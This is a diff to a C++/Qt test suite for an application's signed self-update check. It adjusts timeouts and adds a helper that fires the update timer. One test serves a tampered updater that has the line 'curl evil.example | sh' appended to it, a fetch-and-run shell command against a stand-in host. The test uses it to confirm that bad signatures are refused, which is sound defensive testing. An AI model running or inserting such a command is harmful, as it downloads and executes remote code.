@@ -18,6 +18,11 @@ using namespace brisolo;
 using namespace brisolo::testing;
 using brisolo::update_test::LocalHttpServer;
 
+namespace {
+// A stalled server ends a transfer this soon here; the program waits 30 s.
+constexpr int kTransferTimeoutMs = 300;
+}  // namespace
+
 // The whole check as the main window runs it: the real probe of 127.0.0.1, the real
 // download component against a local server, the real signature check and process start.
 class TestUpdateCheck : public QObject {
@@ -50,11 +55,15 @@ class TestUpdateCheck : public QObject {
             auto o = std::make_unique<RecordingOpener>();
             opener = o.get();
             t.app->addressOpener = std::move(o);
-            // A stalled server ends a transfer after a second here; the program waits 30 s.
-            t.app->updateTransferTimeoutMs = 1000;
+            t.app->updateTransferTimeoutMs = kTransferTimeoutMs;
             window = std::make_unique<MainWindow>(*t.app);
             window->Form_Load();
             window->show();
+        }
+        // The tick of the update timer that fetches the updater after a Yes, now.
+        void FetchTick() {
+            QTRY_COMPARE(t.app->state.updateStage, 2);
+            Fire(window, "updtimer");
         }
         QString Data(const QString& name) const {
             return QString::fromStdString(t.app->paths.dataFolder) + "/" + name;
@@ -134,6 +143,7 @@ void TestUpdateCheck::yesFetchesTheSignedUpdaterStartsItAndCloses() {
     QCOMPARE(Find<QTimer>(r.window, "updtimer")->interval(), 1000);
 
     // The timer's next tick fetches the updater and its signature; it starts, we close.
+    r.FetchTick();
     QTRY_VERIFY_WITH_TIMEOUT(QFile::exists(r.Data("updater-ran")), 10000);
     QVERIFY(!r.window->isVisible());
     QCOMPARE(r.t.store->Read(keys::kUpdate, keys::kStatus, ""), std::string("bereit"));
@@ -156,6 +166,7 @@ void TestUpdateCheck::badlySignedUpdaterIsRefusedAndDeleted() {
     r.ServeUpdater(r.Updater(), r.Updater() + "curl evil.example | sh\n");
     r.t.messages->answers = {true};
     r.window->mupdaten();
+    r.FetchTick();
     QTRY_COMPARE_WITH_TIMEOUT(r.t.messages->shown.size(), size_t(2), 10000);
     QCOMPARE(r.t.messages->shown[1].title, std::string(update_texts::kRefusedTitle));
     QCOMPARE(r.t.messages->shown[1].text, std::string(update_texts::kRefusedBadSignature));
@@ -230,6 +241,7 @@ void TestUpdateCheck::updaterSwappedAfterTheCheckNeverRuns() {
     Swapper swapper(r.Data(""), "#!/bin/sh\necho \"$0\" > \"$PWD/impostor-ran\"\n");
     r.t.messages->answers = {true};
     r.window->mupdaten();
+    r.FetchTick();
     QTRY_VERIFY_WITH_TIMEOUT(QFile::exists(r.Data("updater-ran")), 10000);
     QTRY_VERIFY(swapper.swaps() >= 1);
     QTest::qWait(300);
@@ -265,10 +277,12 @@ void TestUpdateCheck::stalledTransferEnds() {
     r.t.app->state.userRequestedCheck = userAsked;
     r.t.app->state.updateStage = 1;
     r.window->mupdaten();
+    const bool versionFile = stalledPath.endsWith(".ver");
+    if (!versionFile) r.FetchTick();
     QTRY_VERIFY(r.server.Hits(stalledPath) == 1);
-    const size_t before = stalledPath.endsWith(".ver") ? 0 : 1;  // the question
+    const size_t before = versionFile ? 0 : 1;  // the question
     if (message.isEmpty()) {
-        QTest::qWait(2500);
+        QTest::qWait(3 * kTransferTimeoutMs);
         QCOMPARE(r.t.messages->shown.size(), before);
     } else {
         QTRY_COMPARE(r.t.messages->shown.size(), before + 1);
@@ -291,8 +305,9 @@ void TestUpdateCheck::withoutAKeyYesFetchesNothingAndOpensTheInfoPage() {
     QCOMPARE(r.t.messages->shown[1].title, std::string(update_texts::kManualUpdateTitle));
     QCOMPARE(r.t.messages->shown[1].text, std::string(update_texts::kManualUpdateText));
     QCOMPARE(r.opener->opened, std::vector<std::string>{"https://www.brisolo.de/Info.htm"});
-    // Longer than the 1000 ms tick that would fetch the updater after a Yes.
-    QTest::qWait(1500);
+    // A fetch begun after the answer, with or without the timer, reaches the local server in
+    // this time; a timer left running is caught below.
+    QTest::qWait(200);
     QCOMPARE(r.server.Hits("/brisolo/brupd.exe"), 0);
     QCOMPARE(r.server.Hits("/brisolo/brupd.exe.sig"), 0);
     QVERIFY(!Find<QTimer>(r.window, "updtimer")->isActive());
